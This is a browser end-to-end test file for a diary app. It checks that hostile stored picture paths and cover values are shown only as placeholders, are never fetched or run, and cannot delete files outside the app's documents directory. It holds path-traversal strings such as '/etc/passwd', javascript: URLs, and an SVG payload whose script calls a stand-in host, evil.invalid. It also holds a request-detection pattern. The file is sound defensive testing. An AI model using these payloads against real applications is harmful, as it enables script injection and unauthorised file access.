/*
 * Seeds posts and diary covers with awkward strings, then walks a real browser through the screens
 * that show them and through deleting some of those posts. The seeded page is closed and two
 * pictures are written beside the documents directory; storedRows then opens the app again, and
 * the checks run on that second page. The request list, the dialog list and the constant outside
 * are shared by the later steps. Page state is checked before the deletions, because the final
 * storedRows call replaces the page. Rows, leftover files and requests are checked again after
 * that.
 */
import { describe, expect, it } from 'vitest';
import type { BrowserContext, Page } from 'playwright-core';
import { lookOptions, startApp, storedRows } from './support/app';
import { baseUrl, sharedBrowser, looks, snap } from './support/browser';
import { action, tile } from './support/compose';
import { openDiaryList } from './support/diaries';
import { numberedPhoto } from './support/pictures';
import { poolTask } from './support/seed';
import { settled, snapSettled } from './support/settle';

/*
 * Picture references and cover values as a backup from elsewhere might hold them. Each is drawn
 * as the quiet placeholder or not at all, none is fetched from the network, none is run, and
 * deleting its post deletes nothing outside the documents directory.
 */

const svgWithScript = Buffer.from(
  `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="top.pwned='onload';fetch('http://evil.invalid/onload')">` +
    `<script>top.pwned='script';fetch('http://evil.invalid/script')</script><rect width="10" height="10"/></svg>`,
).toString('base64');

/**
 * Order matters here. Each entry is also paired with the one after it in a several-picture post,
 * its index parity decides whether a cover fills both fields, and the first four entries supply
 * the eight posts that get deleted.
 */
const hostile: { name: string; value: string }[] = [
  { name: 'an absolute path outside the documents', value: '/keep/Documents.png' },
  { name: 'a system path', value: '/etc/passwd' },
  { name: '".." out of the documents', value: '/Documents/../keep/Documents.png' },
  { name: 'a relative path', value: '../keep/outside.png' },
  { name: 'a very long name', value: `/Documents/${'x'.repeat(3000)}.png` },
  { name: 'a name with NUL', value: '/Documents/1700000000000.png\u0000/../../keep/outside.png' },
  { name: 'Base64 that is not a picture', value: Buffer.from('This is a shopping list, not a picture.').toString('base64') },
  { name: 'an SVG with script as Base64', value: svgWithScript },
  { name: 'an SVG data address', value: `data:image/svg+xml;base64,${svgWithScript}` },
  { name: 'a javascript: text', value: "javascript:top.pwned='javascript'" },
  { name: 'an http: text', value: 'http://evil.invalid/photo.png' },
  { name: 'an http: text naming the documents', value: 'http://evil.invalid/Documents/photo.png' },
];

/** Files outside the documents directory that no deletion may reach. */
const outside = ['/keep/Documents.png', '/keep/outside.png'];

const browser = sharedBrowser();

/** Real pictures, so that drawing one would show. */
async function writeOutsideFiles(context: BrowserContext): Promise<void> {
  const page = await context.newPage();
  // Origin storage belongs to one origin, so the page must be on the app's own address; a plain
  // JSON file gives that origin without starting the app.
  await page.goto(new URL('languages/en.json', baseUrl()).href);
  // Base64 text passes through page.evaluate as an ordinary string argument; the page turns it
  // back into bytes.
  const picture = Buffer.from(await numberedPhoto(9, [200, 40, 40], { width: 200, height: 150 })).toString('base64');
  await page.evaluate(
    async ({ paths, picture }) => {
      const root = await navigator.storage.getDirectory();
      for (const path of paths) {
        // '/keep/outside.png' becomes 'keep' and 'outside.png'. The split handles exactly one
        // directory level, so each entry in outside needs that shape.
        const [dirName, name] = path.slice(1).split('/');
        const dir = await root.getDirectoryHandle(dirName, { create: true });
        const writable = await (await dir.getFileHandle(name, { create: true })).createWritable();
        await writable.write(Uint8Array.from(atob(picture), (c) => c.charCodeAt(0)));
        // The written bytes reach the file only when the stream closes.
        await writable.close();
      }
    },
    { paths: outside, picture },
  );
  await page.close();
}

async function outsideFilesLeft(page: Page): Promise<string[]> {
  return page.evaluate(async (paths) => {
    const root = await navigator.storage.getDirectory();
    const left: string[] = [];
    for (const path of paths) {
      const [dirName, name] = path.slice(1).split('/');
      // Without the create option a missing directory or file rejects, which leaves that path out
      // of the result instead of recreating it.
      try {
        await (await root.getDirectoryHandle(dirName)).getFileHandle(name);
        left.push(path);
      } catch {
        // gone
      }
    }
    return left;
  }, outside);
}

/** Everything the pages ask for that is not one of the app's own files. */
function watchRequests(context: BrowserContext): { foreign: string[] } {
  const origin = new URL(baseUrl()).origin;
  const foreign: string[] = [];
  context.on('request', (request) => {
    const url = request.url();
    // These addresses carry or name local data and need no network; without this return, a data:
    // address would count as foreign because its origin is not the app's.
    if (url.startsWith('data:') || url.startsWith('blob:')) return;
    const parsed = new URL(url);
    // A value used as a relative address would still hit the app's own origin:
    // '../keep/outside.png' resolves to a path containing 'keep'. The pattern catches such
    // requests, and decoding the path first lets percent-encoded names match too.
    if (parsed.origin !== origin || /passwd|keep|evil|javascript|photo\.png|xxxx/.test(decodeURIComponent(parsed.pathname)))
      foreign.push(url);
  });
  // The listener keeps adding to this same array, so a later look at it includes requests made
  // since.
  return { foreign };
}

describe.each([looks[0], looks[3]])('hostile stored values ($name)', (look) => {
  it('are drawn quietly, never fetched or run, and deleting their posts deletes nothing outside the documents', async () => {
    // Twelve values give 24 posts, single and several alternating. The several post of the last
    // value wraps round to the first as its second picture. Post 0 is stamped 23:59, post 1 23:58,
    // and so on.
    const posts = hostile
      .flatMap((h, i) => [
        { id: 100 + i, diaryId: 5, text: `Single: ${h.name}`, imagePath: h.value, isMultipleImage: 0 },
        {
          id: 200 + i,
          diaryId: 5,
          text: `Several: ${h.name}`,
          imagePath: `${h.value},${hostile[(i + 1) % hostile.length].value}`,
          isMultipleImage: 1,
        },
      ])
      // Newest first in this order, so the timeline shows them from the top as listed.
      .map((p, k) => ({
        ...p,
        createdAt: `2024-03-01T${String(23 - Math.floor(k / 60)).padStart(2, '0')}:${String(59 - (k % 60)).padStart(2, '0')}:00.000`,
      }));
    // Index 1 is the several-picture post of the first value, so the edit screen opens with two
    // references, '/keep/Documents.png' and '/etc/passwd'.
    const editTarget = posts[1].text;
    const diaries = [
      // The current diary: its own photo is the SVG with script, its preset a path out of the app.
      { id: 5, name: 'Hostile', imagePath: '../../etc/passwd', galleryImage: svgWithScript },
      ...hostile.map((h, i) => ({ id: 10 + i, name: `Cover ${i}`, imagePath: h.value, galleryImage: i % 2 === 0 ? h.value : '' })),
    ];
    const { context, page: first } = await startApp(browser(), {
      ...lookOptions(look, { diaries, currentDiary: 5, posts }),
      beforeLoad: async (p) => {
        p.on('dialog', (d) => {
          dialogs.push(d.message());
          void d.dismiss();
        });
      },
    });
    const dialogs: string[] = [];
    // Listening on the context rather than on one page covers the pages opened later, including
    // the reopened app.
    const requests = watchRequests(context);
    await first.close();
    await writeOutsideFiles(context);
    const { page: opened } = await storedRows(context);
    let page: Page = opened;
    // Dialog listeners belong to a single page, so the reopened page needs its own. Once a
    // listener exists it has to answer the dialog, or the page stays blocked.
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    await settled(page);
    await snapSettled(page, `hostile-${look.name}-timeline`);

    // Every tile is drawn; no picture of a hostile value is shown as a picture.
    const pictures = page.locator('[data-screen="home"] [data-post-id] [data-picture]');
    // Waiting for loading to end comes first, because the count of ready pictures below is read
    // once and could be zero merely from being early.
    await expect.poll(() => page.locator('[data-screen="home"] [data-post-id] [data-picture="loading"]').count()).toBe(0);
    expect(await page.locator('[data-screen="home"] [data-post-id] [data-picture="ready"]').count()).toBe(0);
    // Guards the two zero counts above, which would also hold if no picture element had been
    // drawn.
    expect(await pictures.count()).toBeGreaterThan(0);

    await tile(page, editTarget).getByText(editTarget).first().click();
    await page.locator('[data-screen="edit-post"]').waitFor();
    await snapSettled(page, `hostile-${look.name}-edit`);
    expect(await page.locator('[data-screen="edit-post"] [data-picture="ready"]').count()).toBe(0);
    await page.locator('[data-screen="edit-post"] header button').first().click();
    await page.locator('[data-screen="edit-post"]').waitFor({ state: 'detached' });

    await openDiaryList(page);
    await snapSettled(page, `hostile-${look.name}-diaries`);
    // Covers that are not built-in pictures are not asked for.
    const covers = await page.evaluate(() =>
      [...document.querySelectorAll<HTMLImageElement>('[data-screen="list-diary"] img')].map((i) => i.getAttribute('src') ?? ''),
    );
    // The raw attribute is compared, not the resolved address. An image without a src was mapped
    // to an empty string and fails here.
    for (const src of covers) expect(src.startsWith('data:') || /\/assets\/images\/concept\.png$/.test(src)).toBe(true);
    await page.locator('[data-screen="list-diary"] header').getByRole('button', { name: 'Back' }).click();
    await page.locator('[data-screen="list-diary"]').waitFor({ state: 'detached' });

    // The scripts in the values set this property on the top window. It lives only as long as the
    // loaded page, so it is read before the app is reopened.
    expect(await page.evaluate(() => (window as unknown as { pwned?: string }).pwned)).toBeUndefined();
    expect(dialogs).toEqual([]);
    expect(requests.foreign).toEqual([]);

    // Deleting each post deletes nothing outside the documents directory.
    for (const post of posts.slice(0, 8)) {
      await tile(page, post.text).getByText(post.text).first().click();
      await page.locator('[data-screen="edit-post"]').waitFor();
      await action(page, 'delete').click();
      // The name can match more than one button, so the one latest in the document is taken to
      // confirm.
      await page.getByRole('button', { name: 'Delete' }).last().click();
      await page.locator('[data-screen="edit-post"]').waitFor({ state: 'detached' });
      await expect.poll(() => tile(page, post.text).count()).toBe(0);
    }
    // The result follows the order of outside, so equality means both files remain.
    expect(await outsideFilesLeft(page)).toEqual(outside);
    const { rows, page: reopened } = await storedRows(context);
    page = reopened;
    // 24 posts less the eight deleted leaves 16 rows.
    expect(rows.tweets).toHaveLength(posts.length - 8);
    // The database pool is whole: the app reopened on it and the files outside are still there.
    expect((await poolTask<{ path: string }[]>(context, { op: 'list' })).map((f) => f.path)).toContain('/databases/zobrin_database.db');
    // Repeated on the reopened page, so that anything removed while the app starts would show as
    // well.
    expect(await outsideFilesLeft(page)).toEqual(outside);
    expect(requests.foreign).toEqual([]);
    await snap(page, `hostile-${look.name}-after-deletes`);
  });
});
